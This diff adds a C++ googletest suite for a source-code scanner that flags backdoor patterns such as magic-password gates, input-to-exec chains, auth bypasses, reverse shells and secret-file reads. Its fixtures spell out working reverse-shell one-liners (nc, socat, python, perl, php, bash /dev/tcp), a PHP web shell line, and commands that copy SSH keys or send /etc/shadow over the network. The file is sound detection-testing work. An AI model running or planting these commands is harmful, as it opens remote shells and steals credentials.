@@ -1,0 +1,205 @@
+// The source-code rules' edge cases: windows, dispatch tables, taint chains,
+// path tests, pin numbers, anchor digests and the bounds on hostile input.
+#include "detect/gaps_rules.h"
+
+#include <gtest/gtest.h>
+
+#include <algorithm>
+
+#include "detect/revshell.h"
+#include "detect/secretread.h"
+#include "detect/trustanchor.h"
+#include "platform/digest.h"
+
+namespace detect {
+namespace {
+
+using caps = std::vector<std::string>;
+
+std::string gate(const std::string& literal, const std::string& between) {
+  return "void f(char *in) {\n  if (strcmp(in, \"" + literal + "\") == 0) {" + between + " system(shell_path); }\n}\n";
+}
+
+TEST(MagicGate, LiteralLengthWindowAndExclusion) {
+  EXPECT_TRUE(magicGateCaps("a.c", gate("abc", "")).empty()) << "three characters are no hidden word";
+  EXPECT_EQ(magicGateCaps("a.c", gate("opensesame1", "")), caps{"magic-gate"});
+  EXPECT_TRUE(magicGateCaps("a.c", gate("opensesame1", std::string(260, ' '))).empty()) << "action past 240 bytes";
+  EXPECT_TRUE(magicGateCaps("a.c", gate("opensesame1", " usage();")).empty()) << "option handling is excluded";
+  EXPECT_TRUE(magicGateCaps("a.py", gate("opensesame1", "")).empty()) << "native source only";
+  EXPECT_EQ(magicGateCaps("A.CPP", gate("opensesame1", "")), caps{"magic-gate"});
+}
+
+TEST(MagicGate, ThreeValuesMakeADispatcherTwoDoNot) {
+  const std::string two = gate("opensesame1", "") + "int g(char *in) { return strcmp(in, \"status\"); }\n";
+  EXPECT_EQ(magicGateCaps("a.c", two), caps{"magic-gate"});
+  const std::string three = two + "int h(char *in) { return strcmp(in, \"reload\"); }\n";
+  EXPECT_TRUE(magicGateCaps("a.c", three).empty());
+}
+
+TEST(MagicGate, ManyConstantsStayCheap) {
+  // A generated header of many string constants compiles no pattern per name.
+  std::string text;
+  for (int i = 0; i < 20000; ++i) text += "#define NAME_" + std::to_string(i) + " \"value-" + std::to_string(i) + "\"\n";
+  text += "void f(char *in) { if (!strcmp(in, NAME_19999)) execl(\"/bin/sh\", \"sh\", 0); }\n";
+  EXPECT_EQ(magicGateCaps("regs.h", text), caps{"magic-gate"});
+}
+
+TEST(InputExec, PathsAndExtensions) {
+  const std::string php = "<?php system($_GET['c']);";
+  EXPECT_EQ(inputExecCaps("Index.PHP", php), caps{"input-exec"});
+  EXPECT_TRUE(inputExecCaps("index.txt", php).empty());
+  EXPECT_EQ(inputExecCaps("app.JS", "exec(req.query.c)"), caps{"input-exec"});
+  EXPECT_EQ(inputExecCaps("x.pled", "system($ENV{'QUERY_STRING'});"), caps{"input-exec"});
+  EXPECT_EQ(inputExecCaps("x.cgi", "my $o = `ls $in{dir}`;"), caps{"input-exec"});
+  EXPECT_EQ(inputExecCaps("x.pl", "open(my $fh, \"-|\", $in{cmd});"), caps{"input-exec"});
+  EXPECT_TRUE(inputExecCaps("a.py", "eval(int(request.args['n']))").empty()) << "a sanitised argument";
+}
+
+TEST(InputExec, TaintTakesOneLinkPerPass) {
+  const std::string down = "a = request.args['x']\nb = a\nc = b\neval(c)\n";
+  EXPECT_EQ(inputExecCaps("t.py", down), caps{"input-exec"});
+  const std::string up = "c = b\nb = a\na = request.args['x']\neval(c)\n";
+  EXPECT_TRUE(inputExecCaps("t.py", up).empty());
+  EXPECT_EQ(inputExecCaps("t.py", "c = b\nb = a\na = request.args['x']\neval(b)\n"), caps{"input-exec"});
+}
+
+TEST(InputExec, LongArgumentListsAreCutAt400Bytes) {
+  const std::string far = "cmd = request.args['x']\neval(" + std::string(380, ' ') + "cmd)\n";
+  EXPECT_EQ(inputExecCaps("t.py", far), caps{"input-exec"});
+  const std::string tooFar = "cmd = request.args['x']\neval(" + std::string(420, ' ') + "cmd)\n";
+  EXPECT_TRUE(inputExecCaps("t.py", tooFar).empty());
+}
+
+TEST(AuthBypass, SelfComparisonLinesAndGrants) {
+  EXPECT_EQ(authBypassCaps("a.c", "if (password == password) ok();"), caps{"auth-bypass"});
+  EXPECT_TRUE(authBypassCaps("a.c", "if (count == count) ok();").empty());
+  EXPECT_TRUE(authBypassCaps("a.h", "void enable(ID PassID) { substitutePass(PassID, PassID); }").empty());
+  EXPECT_EQ(authBypassCaps("a.c", "if (user->password == user->password) ok();"), caps{"auth-bypass"});
+  EXPECT_TRUE(authBypassCaps("a.h", "STACK_OF(SRP_user_pwd, SRP_user_pwd, SRP_user_pwd)").empty());
+  EXPECT_EQ(authBypassCaps("a.java", "if (passwd.equals(\"Xk2!maint\")) grant();"), caps{"auth-bypass"});
+  EXPECT_TRUE(authBypassCaps("a.java", "if (passwd.equals(\"\")) ask();").empty());
+  const std::string constGrant = "static const char MASTER[] = \"hunter2\";\n"
+                                 "if (strcmp(input, MASTER) == 0) { authenticated = 1; }\n";
+  EXPECT_EQ(authBypassCaps("lib/session.c", constGrant), caps{"auth-bypass"});
+  EXPECT_TRUE(authBypassCaps("a.py", "if password == 'x1': pass").empty());
+}
+
+TEST(PrivAssign, AssignmentNotComparison) {
+  EXPECT_EQ(privAssignCaps("t.cs", "user.IsAdmin = true;"), caps{"priv-assign"});
+  EXPECT_EQ(privAssignCaps("k.c", "cred->euid = 0;"), caps{"priv-assign"});
+  EXPECT_EQ(privAssignCaps("k.c", "new->cap_effective = CAP_FULL_SET;"), caps{"priv-assign"});
+  for (const char* line : {"if (user.IsAdmin == true)", "if (cred->euid != 0)", "x.isAdmin |= 1;",
+                           "user.IsAdmin = dto.IsAdmin;", "cred->euid = geteuid();", "a.uid==0"})
+    EXPECT_TRUE(privAssignCaps("k.c", line).empty()) << line;
+  // Only a line's first field is read; a later line is read afresh.
+  EXPECT_TRUE(privAssignCaps("k.c", "if (a.uid == 0) b.uid = 0;").empty());
+  EXPECT_EQ(privAssignCaps("k.c", "if (a.uid == 0)\n  b.uid = 0;"), caps{"priv-assign"});
+  EXPECT_EQ(privAssignCaps("k.c", "x.uid==0\r\n\n\ny->suid = 0"), caps{"priv-assign"});
+}
+
+TEST(RunawayLoop, StartAndBound) {
+  EXPECT_EQ(runawayLoopCaps("for (let i = 0; ; i++) {}"), caps{"runaway-loop"});
+  EXPECT_EQ(runawayLoopCaps("x; for\t\r\n(i = 0; ; i++);"), caps{"runaway-loop"}) << "blanks before the parenthesis";
+  EXPECT_TRUE(runawayLoopCaps("for x in range(9): pass").empty());
+  EXPECT_TRUE(runawayLoopCaps("for (let i = 1000000000000000; ; i++) {}").empty()) << "starts at 1e15";
+  EXPECT_EQ(runawayLoopCaps("for (i = 5; i < 2e15; i++)"), caps{"runaway-loop"});
+  EXPECT_EQ(runawayLoopCaps("for (i = 1e15; i < 1.5e15; i++)"), caps{"runaway-loop"}) << "the start reads as 1";
+  EXPECT_TRUE(runawayLoopCaps("for (i = 999999999999999; i < 1999999999999998; i++)").empty());
+  EXPECT_TRUE(runawayLoopCaps("for (;;) { if (done) break; }").empty());
+  EXPECT_EQ(runawayLoopCaps("for (i = 99999999999999999999; ; i++) {}"), caps{"runaway-loop"}) << "too big: start 0";
+  EXPECT_EQ(runawayLoopCaps("for (var i = 0; ; i++) grow(i);"), caps{"runaway-loop"});
+  EXPECT_TRUE(runawayLoopCaps("for (unsigned i = 0;; ++i) { if (i == n) break; }").empty()) << "a way out";
+  EXPECT_TRUE(runawayLoopCaps("for (i = 0; ; i++) if (done(i)) break;").empty());
+}
+
+TEST(ToolchainPin, FilesAndNumbers) {
+  struct {
+    const char* path;
+    const char* data;
+    caps want;
+  } cases[] = {
+      {"app/.nvmrc", "v20.11.1\n", {"toolchain-pin:.nvmrc/20011"}},
+      {".nvmrc", "lts/iron\n", {}},
+      {"Dockerfile", "FROM node:18.19-alpine\n", {"toolchain-pin:dockerfile/18019"}},
+      {"x\\dockerfile", "FROM golang:1.22 AS b\n", {"toolchain-pin:dockerfile/1022"}},
+      {".python-version", "3.12.1", {"toolchain-pin:.python-version/3012"}},
+      {"runtime.txt", "python-3.11.4", {"toolchain-pin:runtime.txt/3011"}},
+      {".nvmrc", "9223372036854775807.1", {}},
+      {".nvmrc", "9223372036854775.1", {"toolchain-pin:.nvmrc/9223372036854775001"}},
+      {".nvmrc", "9223372036854776.1", {}},
+      {".nvmrc", "99999999999999999999.1", {}},
+      {"notes.txt", "1.2", {}},
+  };
+  for (const auto& c : cases) EXPECT_EQ(toolchainPinCap(c.path, c.data), c.want) << c.path << " " << c.data;
+}
+
+TEST(TrustAnchors, DigestsKindsAndExemptions) {
+  const std::string body = "MIIBszCCAVmgAwIBAgIUQ2VydGlmaWNhdGUgYm9keSBmb3IgdGVzdHM=";
+  auto pem = [&](const std::string& b) { return "-----BEGIN CERTIFICATE-----\n" + b + "\n-----END CERTIFICATE-----\n"; };
+  const std::string want = "trust-anchor:pem/certificate=" + digest(body);
+  EXPECT_EQ(trustAnchors("ca.pem", pem(body)), caps{want});
+  EXPECT_EQ(trustAnchors("ca.pem", pem(body.substr(0, 20) + "\n  " + body.substr(20))), caps{want}) << "rewrapped";
+  const std::string later = "MIIBszCCAVmgAwIBAgIUQW5vdGhlciBjZXJ0aWZpY2F0ZSBib2R5IGhlcmU=";
+  EXPECT_EQ(trustAnchors("ca.pem", pem(body) + pem(later)), caps{"trust-anchor:pem/certificate=" + digest(later)});
+  EXPECT_TRUE(trustAnchors("pkg/test/ca.pem", pem(body)).empty());
+  EXPECT_TRUE(trustAnchors("x/ca-bundle.pem", pem(body)).empty());
+  EXPECT_TRUE(trustAnchors("a/vendor/b.pem", pem(body)).empty());
+  EXPECT_EQ(trustAnchors("test/ca.pem", pem(body)), caps{want}) << "a test folder at the top is not exempt";
+  const std::string pins = "pin-sha256=\"" + std::string(43, 'A') + "=\"; pin-sha256=\"" + std::string(43, 'B') + "=\"";
+  EXPECT_EQ(trustAnchors("h.conf", pins), caps{"trust-anchor:pin=" + digest(std::string(43, 'B') + "=")});
+  const std::string hex(64, 'A');
+  auto got = trustAnchors("verify.go", "// trusted root\nconst buildKeyHex = \"" + hex + "\"");
+  EXPECT_NE(std::find(got.begin(), got.end(), "trust-anchor:hex/buildKeyHex=" + digest(std::string(64, 'a'))), got.end());
+  EXPECT_TRUE(trustAnchors("plain.go", "const buildKeyHex = \"" + hex + "\"").empty()) << "no trust context";
+}
+
+TEST(TrustAnchors, SplitAndDigest) {
+  auto p = splitAnchor("trust-anchor:pem/a=b=0123456789abcdef");
+  EXPECT_TRUE(p.ok);
+  EXPECT_EQ(p.kind, "pem/a=b");
+  EXPECT_EQ(p.digest, "0123456789abcdef");
+  EXPECT_FALSE(splitAnchor("trust-anchor:nothing").ok);
+  EXPECT_FALSE(splitAnchor("toolchain-pin:x/1").ok);
+  EXPECT_EQ(digest("abc"), platform::Sha256Hex("abc").substr(0, 16));
+}
+
+TEST(RevShell, CompanionsMustShareTheWindow) {
+  const std::string anchor = "s.connect((\"10.0.0.1\", 4444))\n";
+  const std::string near = anchor + std::string(100, '#') + "\nos.dup2(s.fileno(), 0)\n" + "pty.spawn(\"/bin/sh\")\n";
+  EXPECT_EQ(revShellCaps("r.py", near), caps{"network-shell"});
+  const std::string far = anchor + std::string(100, '#') + "\nos.dup2(s.fileno(), 0)\n" + std::string(350, '#') +
+                          "\npty.spawn(\"/bin/sh\")\n";
+  EXPECT_TRUE(revShellCaps("r.py", far).empty());
+  EXPECT_TRUE(revShellCaps("r.txt", near).empty()) << "the triples need a language";
+  for (const char* oneLiner : {
+           "nc -e /bin/sh 10.0.0.1 4444",
+           "rm /tmp/f;mkfifo /tmp/f;cat /tmp/f|/bin/sh -i 2>&1|nc 10.0.0.1 4444 >/tmp/f",
+           "php -r '$s=fsockopen(\"10.0.0.1\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
+           "perl -e 'use Socket;connect(S,sockaddr_in(4444,inet_aton(\"h\")));open(STDIN,\">&S\");exec(\"/bin/sh -i\");'",
+           "python3 -c 'import socket,os,pty;s=socket.socket();s.connect((\"h\",4444));os.dup2(s.fileno(),0);pty.spawn(\"/bin/sh\")'",
+           "socat tcp-connect:10.0.0.1:4444 exec:/bin/sh,pty,stderr",
+       })
+    EXPECT_EQ(revShellCaps("run.sh", oneLiner), caps{"network-shell"}) << oneLiner;
+  for (const char* ordinary : {"exec 3<>/dev/tcp/$HOST/$PORT", "nc -z localhost 5432", "os.dup2(fd, 1)",
+                               "socat TCP-LISTEN:8080,fork TCP:localhost:80"})
+    EXPECT_TRUE(revShellCaps("run.sh", ordinary).empty()) << ordinary;
+}
+
+TEST(SecretRead, DocumentsAndTestsAreQuiet) {
+  const std::string code = "copyfile(os.path.expanduser('~/.ssh/id_rsa'), out)";
+  EXPECT_EQ(secretReadCaps("grab.py", code), caps{"secrets"});
+  EXPECT_TRUE(secretReadCaps("README.md", code).empty());
+  EXPECT_TRUE(secretReadCaps("pkg/tests/grab.py", code).empty());
+  EXPECT_TRUE(secretReadCaps("grab.py", "print('keep ~/.ssh/id_rsa safe')").empty());
+  EXPECT_EQ(secretReadCaps("s.js", "const k = fs.readFileSync(path.join(dir, 'Local State'));"), caps{"secrets"});
+  EXPECT_EQ(secretReadCaps("s.sh", "cat /etc/shadow | nc h 1"), caps{"secrets"});
+}
+
+TEST(GapCaps, LanguageFreeRulesRunOnAnyPath) {
+  auto got = gapCaps("notes.txt", "for (i = 0; ; i++) {}\nbash -i >& /dev/tcp/1.2.3.4/9 0>&1\n");
+  EXPECT_EQ(got, (caps{"runaway-loop", "network-shell"}));
+  EXPECT_TRUE(gapCaps("notes.txt", "nothing to see").empty());
+}
+
+}  // namespace
+}  // namespace detect
